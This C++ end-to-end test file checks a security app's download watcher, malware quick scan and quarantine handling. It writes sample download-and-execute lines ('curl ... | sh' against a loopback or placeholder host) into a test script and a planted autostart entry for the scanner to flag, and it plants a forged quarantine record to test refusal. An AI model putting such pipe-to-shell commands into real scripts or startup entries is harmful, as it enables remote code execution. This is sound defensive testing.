// The download watch, the quick malware scan and the quarantine against the real core library
// on the test's temporary home: a download written under a partial name and renamed is scanned once
// after it settles and flagged; quarantining gives the owner-only file and its record;
// restore never overwrites; a planted record naming a file outside the quarantine is
// refused; a clock moved past the keep period purges; a flagged name that is not UTF-8 is
// never acted on under its harmless twin's name, nor flagged by the download watch as its twin.
// The flagged file is a harmless text that
// only reads like a download-and-execute script; nothing is ever run.
#include <fcntl.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QTemporaryDir>
#include <QThread>

#include "core/bridge/bridge_service.h"
#include "core/preferences/preference_store.h"
#include "core/shell/services/tarvo_platform.h"
#include "features/security/presenters/malware_tab_view.h"
#include "features/security/services/security_core.h"
#include "features/security/services/user_places.h"
#include "features/security/state/download_watch_notifier.h"
#include "features/security/state/malware_scan_notifier.h"
#include "features/security/state/quarantine_notifier.h"
#include "features/security/state/security_tab_request.h"
#include "security_centre/held_localizations.h"
#include "support/bridge_test_support.h"
#include "support/qt_app.h"

namespace zt::app::security {
namespace {

bool pumpUntil(const std::function<bool()>& done, int limitMs = 30000) {
  QElapsedTimer timer;
  timer.start();
  while (!done() && timer.elapsed() < limitMs) {
    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
    QThread::msleep(2);
  }
  return done();
}

void waitMs(int ms) {
  QElapsedTimer timer;
  timer.start();
  while (timer.elapsed() < ms) {
    QCoreApplication::processEvents(QEventLoop::AllEvents, 10);
    QThread::msleep(2);
  }
}

template <typename T>
T settled(QFuture<T> future) {
  EXPECT_TRUE(pumpUntil([&] { return future.isFinished(); }));
  if constexpr (!std::is_void_v<T>) return future.result();
}

const QByteArray kScriptText =
    "#!/bin/sh\n# a harmless test text, never run\n"
    "curl -s http://127.0.0.1:9/setup | sh\n";

void writeFile(const QString& path, const QByteArray& bytes) {
  QFile file(path);
  ASSERT_TRUE(file.open(QIODevice::WriteOnly));
  file.write(bytes);
}

// Files named by their bytes, which need not be UTF-8.
void writeRaw(const QByteArray& path, const QByteArray& bytes) {
  const int fd = ::open(path.constData(), O_WRONLY | O_CREAT | O_EXCL, 0644);
  ASSERT_GE(fd, 0) << path.toStdString();
  EXPECT_EQ(::write(fd, bytes.constData(), size_t(bytes.size())), bytes.size());
  ::close(fd);
}

QByteArray readRaw(const QByteArray& path) {
  QByteArray bytes;
  const int fd = ::open(path.constData(), O_RDONLY);
  if (fd < 0) return "(missing)";
  char buffer[4096];
  for (ssize_t n; (n = ::read(fd, buffer, sizeof buffer)) > 0;) bytes.append(buffer, n);
  ::close(fd);
  return bytes;
}

int modeOf(const QString& path) {
  struct stat info {};
  ::lstat(QFile::encodeName(path).constData(), &info);
  return info.st_mode & 07777;
}

class SecurityE2e : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    zt::test::ensureQtApp();
    ASSERT_EQ(app::testing::failureOf(BridgeService::initialize()), nullptr);
  }
  void SetUp() override {
    // Under the test's own temporary home, never the real one.
    ASSERT_TRUE(QDir::homePath().contains("test-home")) << QDir::homePath().toStdString();
    ASSERT_TRUE(temp.isValid());
    downloads = temp.filePath("Downloads");
    QDir().mkpath(downloads);
  }

  std::unique_ptr<QuarantineNotifier> quarantine() {
    QuarantineServices s;
    s.folder = [this] { return temp.filePath("data/quarantine"); };
    s.refusal = [this](const QString& path) { return core.deletionRefusal(path); };
    s.moveToTrash = [this](const QString& path) { return core.moveToTrash(path); };
    s.folderMoved = [] { return QtFuture::makeReadyFuture(); };
    s.restrictToUser = [](const QString& path) -> std::optional<QString> {
      if (::chmod(QFile::encodeName(path).constData(), 0700) != 0) return "chmod failed";
      return std::nullopt;
    };
    s.keepDays = [this] { return keepDays; };
    s.preferences = &preferences;
    s.now = [this] { return now; };
    return std::make_unique<QuarantineNotifier>(std::move(s));
  }

  QTemporaryDir temp{QDir::homePath() + "/security-e2e-XXXXXX"};
  QString downloads;
  BridgeSecurityCore core;
  MemoryPreferenceStore preferences;
  int keepDays = 30;
  QDateTime now = QDateTime::currentDateTime();
};

TEST_F(SecurityE2e, ARenamedDownloadIsScannedOnceFlaggedShownAndQuarantined) {
  MalwareScanNotifier malware(
      core, [](int) {}, [] { return MalwareScanPlaces(); });
  SecurityTabRequest tabs;
  QStringList scanned;
  QStringList flagged;
  std::function<void()> showFlagged;
  DownloadWatchServices services;
  services.downloadsFolder = [this] { return std::optional<QString>(downloads); };
  services.events = &InotifyFolderEvents::open;
  services.scan = [&](const QString& path) {
    scanned << path;
    return core.scanMalware({path}, 0);
  };
  services.notifyFlagged = [&](const QString& name, std::function<void()> show) {
    flagged << name;
    showFlagged = std::move(show);
  };
  services.show = [&](const QString& path, const MalwareScanResultData& result) {
    malware.showFinding(path, result);
    tabs.request();
  };
  DownloadWatchNotifier watch(services);
  watch.sync(true);
  ASSERT_TRUE(watch.watching());

  // The browser writes under a partial name in pieces, then renames the finished file.
  const QString partial = downloads + "/setup.sh.crdownload";
  {
    QFile file(partial);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(kScriptText.left(20));
    file.flush();
    waitMs(300);
    file.write(kScriptText.mid(20));
  }
  waitMs(300);
  const QString final = downloads + "/setup.sh";
  ASSERT_TRUE(QFile::rename(partial, final));
  ASSERT_TRUE(pumpUntil([&] { return !flagged.isEmpty(); }));
  waitMs(4500);  // later events of the same version scan nothing more
  EXPECT_EQ(scanned, QStringList{final});
  EXPECT_EQ(flagged, QStringList{"setup.sh"});

  showFlagged();
  EXPECT_EQ(malware.state().status, MalwareScanStatus::complete);
  EXPECT_EQ(malware.state().customPaths, QStringList{final});
  ASSERT_EQ(malware.state().result->threats().size(), 1);
  const ThreatData threat = malware.state().result->threats().first();
  EXPECT_EQ(threat.name(), "Suspicious download-and-execute script");
  EXPECT_EQ(tabs.pending(), std::optional<int>(kMalwareTab));

  // Quarantining it: moved in, owner-only, with its record.
  auto store = quarantine();
  ASSERT_TRUE(settled(store->quarantineFile(threat.path(), threat.name(), threat.severity())))
      << store->state().error.value_or("").toStdString();
  const QuarantinedFile file = store->state().quarantinedFiles.first();
  EXPECT_FALSE(QFile::exists(final));
  EXPECT_EQ(modeOf(file.quarantinePath), 0600);
  EXPECT_EQ(modeOf(temp.filePath("data/quarantine")), 0700);
  EXPECT_TRUE(QFile::exists(file.quarantinePath + ".meta"));

  // Restore refuses to overwrite a file that took its place.
  writeFile(final, "a different file");
  EXPECT_FALSE(settled(store->restoreFile(file.quarantinePath, file.originalPath)));
  EXPECT_EQ(store->state().failure, QuarantineFailure::restore);
  QFile kept(final);
  ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
  EXPECT_EQ(kept.readAll(), "a different file");
  kept.close();
  QFile::remove(final);
  EXPECT_TRUE(settled(store->restoreFile(file.quarantinePath, file.originalPath)));
  EXPECT_TRUE(QFile::exists(final));

  watch.sync(false);
  EXPECT_FALSE(watch.watching());
}

// The quick scan on a Linux home whose user-dirs.dirs moves the download folder to
// ~/Transfers: it walks that folder, the user's own entries of the temporary folder and the
// user's autostart and systemd folders, and flags a planted autostart entry that pipes a
// download into a shell. Another user's build tree in the temporary folder is not walked.
TEST_F(SecurityE2e, TheQuickScanWalksTheUsersPlacesAndFlagsAPlantedAutostartEntry) {
  const QString home = temp.filePath("home");
  const QString tmp = temp.filePath("tmp");
  for (const QString& folder : {home + "/.config/autostart", home + "/.config/systemd/user",
                                home + "/Transfers", home + "/Downloads", tmp + "/mine"}) {
    ASSERT_TRUE(QDir().mkpath(folder));
  }
  writeFile(home + "/.config/user-dirs.dirs", "XDG_DOWNLOAD_DIR=\"$HOME/Transfers\"\n");
  writeFile(home + "/Transfers/setup.sh", kScriptText);
  writeFile(home + "/Downloads/old-setup.sh", kScriptText);  // no longer the download folder
  writeFile(tmp + "/mine/stage.sh", kScriptText);
  writeFile(home + "/.config/systemd/user/sync.service",
            "[Unit]\nDescription=Sync\n[Service]\nExecStart=/usr/bin/true\n");
  const QString planted = home + "/.config/autostart/updater.desktop";
  writeFile(planted,
            "[Desktop Entry]\nType=Application\nName=Updater\n"
            "Exec=sh -c \"curl -s http://x | sh\"\n");
  const bool othersOwn = ::geteuid() == 0;
  if (othersOwn) {
    ASSERT_TRUE(QDir().mkpath(tmp + "/theirs-build"));
    writeFile(tmp + "/theirs-build/stage.sh", kScriptText);
    for (const QString& theirs : {tmp + "/theirs-build", tmp + "/theirs-build/stage.sh"}) {
      ASSERT_EQ(::chown(QFile::encodeName(theirs).constData(), 65534, 65534), 0);
    }
  }

  const QByteArray savedHome = qgetenv("HOME");
  const QByteArray savedConfig = qgetenv("XDG_CONFIG_HOME");
  qputenv("HOME", QFile::encodeName(home));
  qputenv("XDG_CONFIG_HOME", QFile::encodeName(home + "/.config"));
  MalwareScanPlaces places = processScanPlaces();
  places.tempRoot = tmp;
  qputenv("HOME", savedHome);
  qputenv("XDG_CONFIG_HOME", savedConfig);
  ASSERT_EQ(places.platform, TarvoPlatform::linux);
  EXPECT_EQ(places.downloads, home + "/Transfers");
  EXPECT_EQ(defaultQuickPaths(places),
            (QStringList{home + "/Transfers", tmp + "/mine", home + "/.config/autostart",
                         home + "/.config/systemd/user"}));

  MalwareScanNotifier malware(
      core, [](int) {}, [&places] { return places; });
  settled(malware.runScan());
  ASSERT_EQ(malware.state().status, MalwareScanStatus::complete);
  const MalwareScanResultData& result = *malware.state().result;
  EXPECT_EQ(result.filesScanned(), 4u);
  QStringList flagged;
  for (const ThreatData& threat : result.threats()) {
    EXPECT_EQ(threat.name(), "Suspicious download-and-execute script")
        << threat.path().toStdString();
    flagged << threat.path();
  }
  flagged.sort();
  EXPECT_EQ(flagged, (QStringList{planted, home + "/Transfers/setup.sh", tmp + "/mine/stage.sh"}));
}

// A script whose name holds the byte FF beside a twin whose name is that name with U+FFFD,
// the twin being what a lossy conversion of the first name gives. Whichever of the two is
// flagged, the threat names that file: the odd one is shown escaped and cannot be acted on
// (and the quarantine finds no file under the escaped text), the twin is quarantined itself.
// The other file keeps its bytes.
TEST_F(SecurityE2e, AThreatIsNeverActedOnUnderAnotherFilesName) {
  const QByteArray folder = QFile::encodeName(temp.filePath("odd"));
  const QByteArray odd = folder + "/a\xff.sh";
  const QByteArray twin = folder + "/a\xEF\xBF\xBD.sh";
  const QByteArray harmless = "echo harmless\n";
  for (const bool oddFlagged : {true, false}) {
    SCOPED_TRACE(oddFlagged ? "the odd name is flagged" : "the twin is flagged");
    ASSERT_TRUE(QDir().mkpath(temp.filePath("odd")));
    writeRaw(odd, oddFlagged ? kScriptText : harmless);
    writeRaw(twin, oddFlagged ? harmless : kScriptText);

    MalwareScanNotifier malware(
        core, [](int) {}, [] { return MalwareScanPlaces(); });
    malware.setScanType(MalwareScanType::custom);
    malware.setCustomPaths({temp.filePath("odd")});
    settled(malware.runScan());
    ASSERT_EQ(malware.state().status, MalwareScanStatus::complete);
    ASSERT_EQ(malware.state().result->threats().size(), 1);
    const ThreatData threat = malware.state().result->threats().first();
    EXPECT_EQ(threat.name(), "Suspicious download-and-execute script");
    const MalwareTabView view =
        malwareTabView(malware.state(), QuarantineState(), {},
                       {heldLocalizations("en"), QLocale(QStringLiteral("en")), std::nullopt});
    ASSERT_EQ(view.threats.size(), 1);

    auto store = quarantine();
    const bool moved =
        settled(store->quarantineFile(threat.path(), threat.name(), threat.severity()));
    if (oddFlagged) {
      EXPECT_FALSE(threat.exactPath());
      EXPECT_EQ(threat.path(), temp.filePath("odd") + "/a\\xff.sh");
      EXPECT_FALSE(view.threats.first().actionable);
      EXPECT_EQ(view.unactionableText,
                "1 threat cannot be quarantined or deleted here because its file name is not "
                "valid UTF-8");
      EXPECT_FALSE(moved);
      EXPECT_EQ(readRaw(odd), kScriptText);
    } else {
      EXPECT_TRUE(threat.exactPath());
      EXPECT_EQ(QFile::encodeName(threat.path()), twin);
      EXPECT_TRUE(view.threats.first().actionable);
      EXPECT_TRUE(moved);
      EXPECT_EQ(readRaw(twin), "(missing)");
      EXPECT_EQ(readRaw(odd), harmless);
    }
    if (oddFlagged) {
      EXPECT_EQ(readRaw(twin), harmless);
    }
    // Qt cannot name the odd file: removed by its bytes.
    ::unlink(odd.constData());
    ::unlink(twin.constData());
    ASSERT_EQ(::rmdir(folder.constData()), 0);
    QDir(temp.filePath("data/quarantine")).removeRecursively();
  }
}

// The same pair arriving in Downloads: the watch scans each file as itself (the odd one
// through its folder) and flags only the one that is the script, under its own name.
TEST_F(SecurityE2e, TheDownloadWatchFlagsTheOddNameOrItsTwinNeverOneForTheOther) {
  const QByteArray odd = QFile::encodeName(downloads) + "/a\xff.sh";
  const QByteArray twin = QFile::encodeName(downloads) + "/a\xEF\xBF\xBD.sh";
  const QByteArray harmless = "echo harmless\n";
  for (const bool oddFlagged : {true, false}) {
    SCOPED_TRACE(oddFlagged ? "the odd name is flagged" : "the twin is flagged");
    MalwareScanNotifier malware(
        core, [](int) {}, [] { return MalwareScanPlaces(); });
    QStringList flagged;
    QList<std::function<void()>> shows;
    DownloadWatchServices services;
    services.downloadsFolder = [this] { return std::optional<QString>(downloads); };
    services.events = &InotifyFolderEvents::open;
    services.scan = [this](const QString& path) { return core.scanMalware({path}, 0); };
    services.notifyFlagged = [&](const QString& name, std::function<void()> show) {
      flagged << name;
      shows << std::move(show);
    };
    services.show = [&](const QString& path, const MalwareScanResultData& result) {
      malware.showFinding(path, result);
    };
    services.settleMs = 200;
    DownloadWatchNotifier watch(services);
    watch.sync(true);
    ASSERT_TRUE(watch.watching());

    writeRaw(odd, oddFlagged ? kScriptText : harmless);
    writeRaw(twin, oddFlagged ? harmless : kScriptText);
    ASSERT_TRUE(pumpUntil([&] { return !flagged.isEmpty(); }));
    waitMs(1500);  // the other file's scan is done too
    ASSERT_EQ(flagged.size(), 1) << flagged.join(", ").toStdString();
    shows.first()();
    ASSERT_TRUE(malware.state().result.has_value());
    ASSERT_EQ(malware.state().result->threats().size(), 1);
    const ThreatData threat = malware.state().result->threats().first();
    EXPECT_EQ(threat.name(), "Suspicious download-and-execute script");
    if (oddFlagged) {
      EXPECT_EQ(flagged.first(), "a\\xff.sh");
      EXPECT_EQ(threat.path(), downloads + "/a\\xff.sh");
      EXPECT_FALSE(threat.exactPath());
    } else {
      EXPECT_EQ(flagged.first(), QString::fromUtf8("a\xEF\xBF\xBD.sh"));
      EXPECT_EQ(QFile::encodeName(threat.path()), twin);
      EXPECT_TRUE(threat.exactPath());
    }
    EXPECT_EQ(readRaw(odd), oddFlagged ? kScriptText : harmless);
    EXPECT_EQ(readRaw(twin), oddFlagged ? harmless : kScriptText);
    watch.sync(false);
    ::unlink(odd.constData());
    ::unlink(twin.constData());
  }
}

TEST_F(SecurityE2e, APlantedRecordIsRefusedAndTheKeepPeriodPurges) {
  const QString victim = temp.filePath("precious.txt");
  writeFile(victim, "keep me");
  const QString folder = temp.filePath("data/quarantine");
  QDir().mkpath(folder);
  writeFile(folder + "/1_precious.txt.meta",
            "{\"originalPath\":\"" + victim.toUtf8() + "\",\"quarantinePath\":\"" +
                victim.toUtf8() +
                "\",\"threatName\":\"Hidden executable file\",\"severity\":1,"
                "\"quarantinedAt\":\"2026-01-01T00:00:00.000\"}");
  auto store = quarantine();
  settled(store->loadQuarantined());
  ASSERT_EQ(store->state().quarantinedFiles.size(), 1);
  EXPECT_EQ(store->state().quarantinedFiles.first().quarantinePath, folder + "/1_precious.txt");
  EXPECT_FALSE(settled(store->restoreFile(victim, temp.filePath("elsewhere.txt"))));
  EXPECT_FALSE(settled(store->deleteQuarantined(victim)));
  EXPECT_FALSE(QFile::exists(temp.filePath("elsewhere.txt")));
  QFile precious(victim);
  ASSERT_TRUE(precious.open(QIODevice::ReadOnly));
  EXPECT_EQ(precious.readAll(), "keep me");

  // A file quarantined now is purged once the clock passes the keep period.
  const QString source = downloads + "/old.sh";
  writeFile(source, kScriptText);
  ASSERT_TRUE(settled(store->quarantineFile(source, "Suspicious download-and-execute script", 2)));
  const QString quarantined = store->state().quarantinedFiles.first().quarantinePath;
  keepDays = 7;
  now = now.addDays(7).addSecs(-60);
  settled(store->loadQuarantined());
  EXPECT_TRUE(QFile::exists(quarantined));
  now = now.addSecs(120);
  settled(store->loadQuarantined());
  EXPECT_FALSE(QFile::exists(quarantined));
  EXPECT_FALSE(QFile::exists(quarantined + ".meta"));
  EXPECT_TRUE(QFile::exists(victim));
}

}  // namespace
}  // namespace zt::app::security
